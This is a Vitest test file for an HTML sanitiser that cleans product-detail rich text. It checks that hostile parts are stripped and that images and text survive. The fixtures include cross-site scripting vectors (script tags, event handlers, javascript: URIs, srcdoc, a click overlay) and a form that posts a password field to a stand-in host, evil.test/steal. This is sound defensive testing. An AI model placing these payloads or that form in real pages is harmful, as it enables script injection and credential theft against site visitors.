// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { isSafePictureAddress, sanitizeRichText } from '../../src/lib/sanitize';

/** Every active part a hostile server could put into a product's detail section. */
const hostileParts = [
  '<script>top.__ran = "script"</script>',
  '<img src=x onerror="top.__ran = \'img onerror\'">',
  '<a href="javascript:top.__ran = \'link\'">点我领券</a>',
  '<svg onload="top.__ran = \'svg onload\'"><circle r="5"/></svg>',
  '<div style="position:fixed;inset:0;z-index:9999" onclick="top.__ran = \'click\'">覆盖层</div>',
];

/** A detail section with pictures and text, the active parts in between, and more that must go. */
const hostile = [
  '<p>面料<strong>纯棉</strong>，<em>宽松</em>版型</p>',
  '<img src="https://cdn.test/detail1.jpg" alt="细节" width="750" height="900">',
  ...hostileParts,
  '<iframe src="javascript:top.__ran = \'iframe\'"></iframe>',
  '<iframe srcdoc="<script>top.__ran = \'srcdoc\'</script>"></iframe>',
  '<img src="javascript:top.__ran = \'img src\'">',
  '<img src="data:image/svg+xml;base64,PHN2Zy8+">',
  '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf">',
  '<form action="https://evil.test/steal"><input name="pwd"><button>提交</button></form>',
  '<ul><li>尺码 S</li><li>尺码 M</li></ul>',
  '<img src="/media/detail2.jpg">',
].join('');

/**
 * Lays `html` out in a fresh frame of this (script-running) document, as the parser would, fires
 * load and error on every element, taps each one, and answers what the payloads flagged.
 */
async function render(html: string): Promise<{ ran: string | undefined; doc: Document }> {
  const frame = document.createElement('iframe');
  document.body.appendChild(frame);
  const events = frame.contentWindow as unknown as typeof window;
  const flags = (events.top ?? window) as unknown as Flagged;
  delete flags.__ran;
  const doc = frame.contentDocument!;
  doc.open();
  doc.write(`<!DOCTYPE html><body>${html}</body>`);
  doc.close();
  for (const el of Array.from(doc.body.querySelectorAll('*'))) {
    for (const type of ['load', 'error', 'mouseover']) el.dispatchEvent(new events.Event(type));
    (el as HTMLElement).click?.();
  }
  await new Promise((resolve) => setTimeout(resolve, 50));
  return { ran: flags.__ran, doc };
}

type Flagged = { __ran?: string };

describe('rich-text sanitising', () => {
  it.each(hostileParts)('the test document does run %s left as it is', async (part) => {
    expect((await render(part)).ran).toBeDefined();
  });

  it('strips every active part and keeps the pictures and the text', () => {
    const clean = sanitizeRichText(hostile);
    for (const bad of [
      '<script',
      'onerror',
      'onload',
      'onclick',
      'javascript:',
      '<iframe',
      'srcdoc',
      '<svg',
      'style=',
      '<object',
      '<embed',
      '<form',
      '<input',
      '<a ',
      'data:image/svg',
    ]) {
      expect(clean, bad).not.toContain(bad);
    }
    const doc = new DOMParser().parseFromString(`<body>${clean}</body>`, 'text/html');
    const pictures = Array.from(doc.querySelectorAll('img')).map((i) => i.getAttribute('src'));
    expect(pictures).toEqual(['https://cdn.test/detail1.jpg', 'x', '/media/detail2.jpg']);
    expect(doc.querySelector('img')!.getAttribute('width')).toBe('750');
    expect(doc.querySelector('strong')!.textContent).toBe('纯棉');
    expect(doc.querySelectorAll('li')).toHaveLength(2);
    // The link's and the overlay's words stay as plain text.
    expect(doc.body.textContent).toContain('点我领券');
    expect(doc.body.textContent).toContain('覆盖层');
  });

  it('drawing the sanitised result runs nothing', async () => {
    const { ran, doc } = await render(sanitizeRichText(hostile));
    expect(ran).toBeUndefined();
    expect(doc.querySelectorAll('script, iframe, svg, a, form, object, embed, [style], [onerror], [onload], [onclick]')).toHaveLength(0);
  });

  it.each([
    ['https://cdn.test/a.jpg', true],
    ['//cdn.test/a.jpg', true],
    ['/media/a.jpg', true],
    ['pics/a.jpg?x=1:2', true],
    ['data:image/png;base64,iVBORw0KGgo=', true],
    ['data:image/svg+xml;base64,PHN2Zy8+', false],
    ['data:text/html,<script>1</script>', false],
    ['javascript:alert(1)', false],
    [' JaVaScRiPt:alert(1)', false],
    ['vbscript:x', false],
    ['', false],
  ])('picture address %j allowed: %s', (src, ok) => {
    expect(isSafePictureAddress(src)).toBe(ok);
  });

  it('gives pictures without a text alternative the one asked for, and keeps one they have', () => {
    const html = '<p><img src="https://x/a.jpg"><img src="https://x/b.jpg" alt=""><img src="https://x/c.jpg" alt="领口细节"></p>';
    const alts = (out: string) => [...new DOMParser().parseFromString(out, 'text/html').images].map((i) => i.getAttribute('alt'));
    expect(alts(sanitizeRichText(html, '纯棉衬衫'))).toEqual(['纯棉衬衫', '纯棉衬衫', '领口细节']);
    expect(alts(sanitizeRichText(html))).toEqual(['', '', '领口细节']);
  });

  it('gives nothing for absent or non-text content', () => {
    expect(sanitizeRichText(undefined)).toBe('');
    expect(sanitizeRichText(42)).toBe('');
    expect(sanitizeRichText('')).toBe('');
  });
});
